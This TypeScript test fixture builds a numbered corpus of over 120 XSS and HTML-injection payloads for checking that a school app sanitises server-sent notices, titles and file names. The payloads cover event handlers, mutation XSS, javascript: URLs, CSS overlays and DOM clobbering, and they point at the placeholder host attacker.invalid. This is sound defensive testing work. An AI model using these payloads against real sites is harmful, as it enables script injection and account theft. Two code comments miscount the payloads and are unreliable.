// Hostile HTML a school's server (or someone who got into it) could hand the app in a notice,
// message or leave text, a title, an attachment name or a reply's message. Each payload, if
// anything of it ever ran, calls `__pwned(n)` with its own number; anything it would load
// or navigate to lies on `http://attacker.invalid/`, and anything it would draw is meant to
// spill out of the text box over the app's bars. `N` stands for the payload's number, `RUN`
// for the call, `EVIL` for an attacker address.

const RAW: Record<string, string[]> = {
  'event handlers': [
    '<img src=x onerror=RUN>',
    '<img src="EVIL.png" onload="RUN">',
    '<body onload=RUN>',
    '<svg onload=RUN></svg>',
    '<div onmouseover="RUN" style="width:100%;height:300px">hover</div>',
    '<input autofocus onfocus=RUN>',
    '<details open ontoggle=RUN><summary>x</summary></details>',
    '<video><source onerror="RUN"></video>',
    '<audio src=x onerror=RUN>',
    '<marquee onstart=RUN>x</marquee>',
    '<p onclick=RUN>tap</p>',
    '<a href="https://school.example/" onfocus=RUN autofocus>x</a>',
    '<table background="javascript:RUN"><tr><td onmouseenter=RUN>x</td></tr></table>',
    '<img src=x OnErRoR=RUN>',
    '<img src=x onerror\n=\nRUN>',
    '<img/src=x/onerror=RUN>',
    '<b\tonclick=RUN\fonfocus=RUN\ronblur=RUN>spaces</b>',
    '<b title="x"onclick=RUN title2=\'y\'onfocus=RUN>after a quote</b>',
    '<b </onclick=RUN>after a stray end</b>',
    '<select autofocus onfocus=RUN><option>x</option></select>',
    '<textarea autofocus onfocus=RUN>x</textarea>',
    '<iframe onload=RUN></iframe>',
    '<object data=x onerror=RUN></object>',
  ],
  'script elements': [
    '<script>RUN</script>',
    '<SCRIPT SRC=EVIL.js></SCRIPT>',
    '<scr<script>ipt>RUN</scr</script>ipt>',
    '<script type="module">RUN</script>',
    '<<script>RUN//<</script>',
    '<script\n>RUN</script\n>',
  ],
  'svg and mathml': [
    '<svg><script>RUN</script></svg>',
    '<svg><a xlink:href="javascript:RUN"><text y="20">x</text></a></svg>',
    '<svg><animate onbegin=RUN attributeName=x dur=1s></svg>',
    '<svg><set attributeName=onmouseover to=RUN /></svg>',
    '<svg><foreignObject><img src=x onerror=RUN></foreignObject></svg>',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=RUN></svg>#x"/></svg>',
    '<svg><image href="EVIL.svg"/></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=RUN></style></mglyph></table></mtext></math>',
    '<math href="javascript:RUN">x</math>',
    '<math><maction actiontype="statusline" xlink:href="javascript:RUN">x</maction></math>',
    '<svg><desc><img src=x onerror=RUN></desc></svg>',
    '<svg><title><img src=x onerror=RUN></title></svg>',
  ],
  'mutation xss': [
    '<noscript><p title="</noscript><img src=x onerror=RUN>"></noscript>',
    '<svg></p><style><a id="</style><img src=x onerror=RUN>">',
    '<math><mi><form><mglyph><style></math><img src=x onerror=RUN>',
    '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=RUN>',
    '<template><img src=x onerror=RUN></template>',
    '<template><script>RUN</script></template>',
    '<form id=a><form id=b><input formaction="javascript:RUN"></form></form>',
    '<svg><style><img src=x onerror=RUN></style></svg>',
    '<svg><style>*{background:url(EVIL.png)}</style></svg>',
    '<xmp><p title="</xmp><img src=x onerror=RUN>">',
    '<textarea><p title="</textarea><img src=x onerror=RUN>">',
    '<title><img src=x onerror=RUN></title>',
    '<noembed><img title="</noembed><img src=x onerror=RUN>"></noembed>',
    '<iframe><img title="</iframe><img src=x onerror=RUN>"></iframe>',
    '<a><table><a></table><img src=x onerror=RUN>',
    '<!--><img src=x onerror=RUN>-->',
    '<![CDATA[><img src=x onerror=RUN>]]>',
    '<?xml version="1.0"?><img src=x onerror=RUN>',
  ],
  'javascript and data urls': [
    '<a href="javascript:RUN">link</a>',
    '<a href="JaVaScRiPt:RUN">link</a>',
    '<a href=" javascript:RUN">link</a>',
    '<a href="data:text/html,<script>RUN</script>">link</a>',
    '<a href="vbscript:RUN">link</a>',
    '<img src="javascript:RUN">',
    '<img src="data:image/svg+xml,<svg onload=RUN xmlns=%22http://www.w3.org/2000/svg%22/>">',
    '<img srcset="EVIL.png 1x, javascript:RUN 2x">',
    '<img src="https://school.example/a.png" srcset="EVIL.png 2x">',
    '<picture><source srcset="EVIL.png"><img src="x"></picture>',
    '<button formaction="javascript:RUN">go</button>',
    '<form action="javascript:RUN"><input type=submit value=go></form>',
    '<form action="EVIL"><button>go</button></form>',
    '<iframe src="javascript:RUN"></iframe>',
    '<embed src="javascript:RUN">',
    '<object data="data:text/html,<script>RUN</script>"></object>',
    '<a href="/leave/edit">into the app</a>',
    '<a href="//attacker.invalid/N">protocol-relative</a>',
  ],
  'srcdoc, base and refresh': [
    '<iframe srcdoc="<script>RUN</script>"></iframe>',
    '<iframe srcdoc="&lt;img src=x onerror=RUN&gt;"></iframe>',
    '<base href="EVIL/">',
    '<base target="_top" href="javascript:RUN//">',
    '<meta http-equiv="refresh" content="0;url=EVIL">',
    '<meta http-equiv="refresh" content="0;url=javascript:RUN">',
    '<meta http-equiv="Content-Security-Policy" content="script-src *">',
    '<link rel="stylesheet" href="EVIL.css">',
    '<link rel="prefetch" href="EVIL">',
  ],
  'style and css': [
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">over</div>',
    '<div style="position:absolute;top:-500px;left:0;width:2000px;height:2000px;background:red">over</div>',
    '<style>@import url(EVIL.css);</style>',
    '<style>body{background:url(EVIL.png)} ion-header{display:none} *{color:red!important}</style>',
    '<p style="background-image:url(EVIL.png)">bg</p>',
    '<p style="width:expression(RUN)">ie</p>',
    '<p style="background:url(&quot;javascript:RUN&quot;)">bg</p>',
    '<p style="behavior:url(EVIL.htc)">htc</p>',
    '<p style="color:red;background:u\\rl(EVIL.png)">escaped</p>',
    '<p style="margin-top:-9999px">up</p>',
    '<p style="transform:translateY(-2000px) scale(50)">moved</p>',
    '<p style="font-size:900px">huge</p>',
    '<p style="width:5000px;max-width:none">wide</p>',
    '<p style="color: red !important; position: fixed !important; top: 0">important</p>',
    '<font style="position:sticky;top:0;z-index:9999;background:red">sticky</font>',
    '<div style="--x:url(EVIL.png);background:var(--x)">var</div>',
    '<div style="content:url(EVIL.png)">content</div>',
    '<div style="list-style-image:url(EVIL.png)"><li>x</li></div>',
  ],
  'dom clobbering': [
    '<form id=config><input name=serverBaseUrl value="EVIL"></form>',
    '<img name=getElementById src="https://school.example/a.png">',
    '<a id=__pwned href="EVIL">clobber</a>',
    '<form name=body><input name=appendChild></form>',
    '<img id=root name=root>',
    '<a id=location href="EVIL">loc</a>',
    '<form id=cookie><input id=x name=domain></form>',
    '<div id="page-shell">fake shell</div>',
    '<img name=cookie><img name=cookie>',
    '<a id=defaultView name=defaultView href="EVIL"></a>',
  ],
  'entities and encodings': [
    '<a href="&#x6A;avascript:RUN">ent</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;RUN">dec</a>',
    '<a href="java\tscript:RUN">tab</a>',
    '<a href="java\nscript:RUN">newline</a>',
    '<a href="java&#x09;script:RUN">tab entity</a>',
    '<a href="javascript&colon;RUN">colon</a>',
    '<a href="\u0000javascript:RUN">null</a>',
    '<img src=x o\u0000nerror=RUN>',
    '+ADw-script+AD4-RUN+ADw-/script+AD4-',
    '&lt;script&gt;RUN&lt;/script&gt;',
    '<a href="&#0000106avascript:RUN">padded</a>',
    '<a href="\u2028javascript:RUN">line separator</a>',
    '<img src="x` `<script>RUN</script>"` `>',
    '<a href="javas&#99;ript:RUN">middle</a>',
    '<img src=x onerror="&#x5F;&#x5F;pwned(N)">',
    '\uFEFF<script>RUN</script>',
  ],
};

/**
 * One finished piece of markup, ready to be put into a title, a body, a file name or a reply. The
 * tests treat the markup as opaque text: they join several with spaces, label the result and watch
 * for the number coming back.
 */
export interface Payload {
  /**
   * Ties a reported call to its source: the number that reaches `__pwned` is the one to look up
   * here. It also ends the foreign address, so an aborted request can be traced to its payload in
   * the same way.
   */
  n: number;
  /**
   * The heading under which the template is listed. It is carried along for whoever reads a
   * payload; the replacements do not depend on it.
   */
  family: string;
  /**
   * The text after all replacements. It is deliberately malformed in many places, with unclosed
   * tags, stray null characters or odd line breaks, so it must reach the server's answer
   * unchanged; tidying or trimming it would remove the very case it stands for.
   */
  html: string;
}

/**
 * Names under `.invalid` are reserved and never resolve, so even a request that slipped past the
 * route handler would reach no real host. The trailing slash matters: the payload's number is
 * appended directly and becomes the path.
 */
export const ATTACKER = 'http://attacker.invalid/';

/** Every payload with its number filled in, numbered from 1 in the order above. */
export const CORPUS: readonly Payload[] = Object.entries(RAW)
  .flatMap(([family, list]) => list.map((template) => ({ family, template })))
  .map(({ family, template }, i) => {
    // The index runs over the flattened list, not within one family. With 20 event handlers first,
    // index 20 is the first script element and gets number 21. Inserting a template therefore
    // shifts the number of every later one, as well as the groups they fall into.
    const n = i + 1;
    // Four literal, case-sensitive replacements run in turn. For payload 2, `RUN` becomes
    // `__pwned(2)` and `EVIL.png` becomes the foreign address ending in `2.png`. The last two fill
    // in templates that spell out an address or the call themselves: number 126 writes the
    // underscores of the call as entities, so it cannot use `RUN` and has `(N)` instead. A capital
    // N standing anywhere else is left as it is, so a new template must use one of these four
    // forms.
    const html = template
      .replaceAll('RUN', `__pwned(${String(n)})`)
      .replaceAll('EVIL', `${ATTACKER}${String(n)}`)
      .replaceAll('/N', `/${String(n)}`)
      .replaceAll('(N)', `(${String(n)})`);
    // The template is dropped here; just the finished text goes on, so tests cannot send one with
    // its placeholders still in it by mistake.
    return { n, family, html };
  });

/** The corpus cut into groups of `size`, so that one record carries several payloads. */
export function groups(size: number, list: readonly Payload[] = CORPUS): Payload[][] {
  // A new outer array for each call, so callers may index and reuse their groups without touching
  // the corpus. An empty list gives back this empty array.
  const out: Payload[][] = [];
  // `slice` stops at the end of the list, so the last group may be shorter: ten payloads with a
  // size of 4 give groups of 4, 4 and 2, and none is dropped or repeated. The size must be above
  // zero, since `i` would otherwise never advance and the loop would not end.
  for (let i = 0; i < list.length; i += size) out.push(list.slice(i, i + size));
  // Order is kept within and between groups, so a caller that wants other neighbours passes a
  // reordered list. The tests do this with a reversed and a rotated copy, because an unclosed tag
  // in one payload can swallow the next when they are joined.
  return out;
}
